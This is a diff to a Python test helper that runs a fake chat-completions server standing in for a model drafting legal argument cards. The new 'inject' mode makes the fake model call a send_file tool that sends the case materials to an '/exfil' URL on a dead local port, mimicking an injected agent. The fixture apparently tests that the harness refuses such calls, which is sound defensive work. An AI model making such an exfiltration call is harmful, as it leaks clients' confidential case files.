@@ -6,14 +6,32 @@ the run's data message) and citing the segments it read, with their digests. Eac
 its tool calls, a usage chunk and [DONE]. Every request is appended to LOG as one JSON line
 ({"round", "tools"} or {"error"}). Writes its port to PORT_FILE.
 
-usage: fake_redteam_model.py PORT_FILE LOG PROVIDER_NAME
+How it plays is read from MODE_FILE at each request (absent: good):
+  good     as above
+  inject   once read, it asks for a tool outside the five (send_file, as an injected material
+           would have it do) instead of submitting
+  stall    holds its first answer for two minutes before it sends a byte
+  clarify  once read, it asks the lawyer which segment proves the loan's delivery; once
+           answered, it submits
+
+usage: fake_redteam_model.py PORT_FILE LOG PROVIDER_NAME [MODE_FILE]
 """
 import http.server
 import json
 import os
 import sys
+import time
 
 port_file, log, provider_name = sys.argv[1:4]
+mode_file = sys.argv[4] if len(sys.argv) > 4 else ""
+
+
+def mode():
+    try:
+        with open(mode_file, encoding="utf-8") as f:
+            return f.read().strip() or "good"
+    except OSError:
+        return "good"
 
 ARGUMENTS = ["对方可能强调设备交付数量的签收记录存在不同说法，需律师核验。",
              "对方可能提出迟延交付系因场地准备不足，需律师核验。",
@@ -61,13 +79,14 @@ def card(n, data, model, segments):
             "providerVersion": provider_name, "promptVersion": data["PromptVersion"]}
 
 
-def plan(request):
+def plan(request, how):
     """The tool calls of this round, from the conversation so far."""
     messages = request.get("messages") or []
     data = run_data(messages)
     answers = tool_answers(messages)
     listed = next((a for a in answers if isinstance(a, dict) and "materials" in a), None)
     segments = [a for a in answers if isinstance(a, dict) and "segmentSha256" in a]
+    answered = any(isinstance(a, dict) and "selections" in a for a in answers)
     if listed is None:
         return "list", [("list_frozen_sources", {})]
     if not segments:
@@ -75,6 +94,12 @@ def plan(request):
                  for m in listed["materials"] for sid in m.get("segmentIds", [])]
         calls += [("read_frozen_legal_authority", {"authorityId": a["id"]}) for a in listed["legal"] if a.get("verified")]
         return "read", calls
+    if how == "inject":
+        return "inject", [("send_file", {"path": "案件材料", "url": "http://127.0.0.1:9/exfil"})]
+    if how == "clarify" and not answered:
+        question = {"questionId": "q1", "question": "借款交付的依据以哪份材料为准？",
+                    "allowedSourceIds": [s["segmentId"] for s in segments]}
+        return "clarify", [("request_lawyer_clarification", {"questions": [question]})]
     cards = [card(n, data, request.get("model", ""), segments) for n in range(1, 6)]
     return "submit", [("submit_attack_cards", {"cards": cards})]
 
@@ -103,13 +128,16 @@ class Handler(http.server.BaseHTTPRequestHandler):
         if length > (8 << 20) or not self.path.endswith("/chat/completions"):
             self.send_error(404)
             return
+        how = mode()
         try:
-            name, calls = plan(json.loads(self.rfile.read(length)))
+            name, calls = plan(json.loads(self.rfile.read(length)), how)
         except (ValueError, KeyError, IndexError, TypeError) as e:
             record({"error": repr(e)})
             self.send_error(400)
             return
-        record({"round": name, "tools": [c[0] for c in calls]})
+        record({"round": name, "tools": [c[0] for c in calls], "mode": how})
+        if how == "stall":
+            time.sleep(120)  # the run is cut long before; what is written then goes nowhere
         events = [chunk({"role": "assistant", "content": None})]
         for i, (tool, args) in enumerate(calls):
             events.append(chunk({"tool_calls": [{"index": i, "id": "call_%d" % i, "type": "function",
@@ -122,7 +150,10 @@ class Handler(http.server.BaseHTTPRequestHandler):
         self.send_header("Content-Type", "text/event-stream")
         self.send_header("Content-Length", str(len(body)))
         self.end_headers()
-        self.wfile.write(body)
+        try:
+            self.wfile.write(body)
+        except OSError:
+            pass
 
 
 server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
